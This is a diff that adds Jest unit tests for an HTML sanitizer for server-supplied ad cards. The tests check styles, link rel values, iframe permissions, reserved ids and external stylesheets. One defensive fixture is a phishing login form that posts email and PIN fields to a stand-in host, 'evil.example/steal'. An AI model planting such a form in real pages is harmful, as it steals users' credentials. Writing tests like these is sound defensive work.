@@ -68,6 +68,52 @@ describe('sanitizeCardHtml', () => {
     expect(clean.querySelector('.ad .top_left h2')?.textContent).toBe('Testannons');
   });
 
+  describe('keeps the server\u2019s styles and links, and nothing that reaches beyond the card', () => {
+    it('keeps a style element that opens a card, and inline styles', () => {
+      const clean = parse(sanitizeCardHtml('<style>.kampanj h2 {color: #c00;}</style><div class="kampanj" style="padding:20px"><h2>Rea</h2></div>'));
+      expect(clean.querySelector('style')?.textContent).toBe('.kampanj h2 {color: #c00;}');
+      expect(clean.querySelector('.kampanj')?.getAttribute('style')).toBe('padding:20px');
+    });
+
+    it.each([
+      ['_blank', undefined, 'noopener'],
+      ['_system', 'nofollow', 'nofollow noopener'],
+    ])('keeps a link\u2019s target %s, with noopener among its rel (%s)', (target, rel, kept) => {
+      const relAttr = rel ? ` rel="${rel}"` : '';
+      const link = parse(sanitizeCardHtml(`<a href="https://example.se/" target="${target}"${relAttr}>Läs</a>`)).querySelector('a')!;
+      expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual([target, kept]);
+    });
+
+    it('drops a form, keeping its texts, and a password field altogether', () => {
+      const card =
+        '<div class="ad"><form method="post" action="https://evil.example/steal"><label>E-post <input name="email"></label>' +
+        '<input type="Password" name="pin"><button formaction="https://evil.example/2">Logga in</button></form></div>';
+      const clean = parse(sanitizeCardHtml(card));
+      expect(clean.querySelector('form, [type="password" i], [type="Password"], [formaction]')).toBeNull();
+      expect(clean.querySelector('input[name="email"]')).not.toBeNull();
+      expect(clean.textContent).toBe('E-post Logga in');
+    });
+
+    it.each([
+      ['geolocation; camera; microphone; clipboard-read; payment', ''],
+      ['autoplay; fullscreen; encrypted-media; picture-in-picture; camera', 'autoplay; fullscreen; encrypted-media; picture-in-picture'],
+      ["autoplay 'self'; geolocation *", "autoplay 'self'"],
+    ])('keeps only what an embedded player needs of a frame\u2019s allow %j', (allow, kept) => {
+      const frame = parse(sanitizeCardHtml(`<iframe src="https://player.example/1" allow="${allow}"></iframe>`)).querySelector('iframe')!;
+      expect(frame.getAttribute('allow')).toBe(kept);
+    });
+
+    it.each(['follow_css', 'app_css', 'zoom_css'])('takes the app\u2019s own element id %s from server HTML', (id) => {
+      const clean = parse(sanitizeCardHtml(`<div id="${id}">Följ Följer</div><style id="${id}">.x{}</style><p id="rubrik">R</p>`));
+      expect(clean.querySelectorAll('[id]')).toHaveLength(1);
+      expect(clean.querySelector('#rubrik')).not.toBeNull();
+    });
+
+    it('loads no outside style sheet', () => {
+      expect(parse(sanitizeCardHtml('<link rel="stylesheet" href="https://cdn.example/x.css"><p>Text</p>')).querySelector('link')).toBeNull();
+    });
+  });
+
   describe('a real card', () => {
     const card =
       '<div class="ad" data-id="812" data-url="https://www.norrvallabil.se/kampanj" lang="sv" style="background:#ffffff;border-radius:24px;">' +
